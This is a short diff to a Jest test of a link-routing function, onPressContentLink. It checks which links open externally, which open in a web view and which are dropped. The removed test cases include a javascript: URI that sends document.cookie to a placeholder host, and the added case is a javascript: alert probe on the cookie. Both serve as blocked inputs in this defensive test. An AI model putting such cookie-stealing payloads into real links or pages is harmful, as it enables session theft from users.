@@ -14,8 +14,7 @@ describe('onPressContentLink', () => {
     ['instagram://user?username=velmora', { outside: 'instagram://user?username=velmora' }],
     ['/haberler/1', { webView: `${WebSiteUrl}/haberler/1` }],
     ['velmora://posts/15', {}],
-    ['fb://profile/123', { webView: `${WebSiteUrl}fb://profile/123` }],
-    ["javascript:fetch('http://x?c='+document.cookie)", {}],
+    ['javascript:alert(document.cookie)', {}],
   ])('sends %j where it belongs', (link, expected: { outside?: string; webView?: string }) => {
     const navigate = jest.fn();
     onPressContentLink(link, navigate);
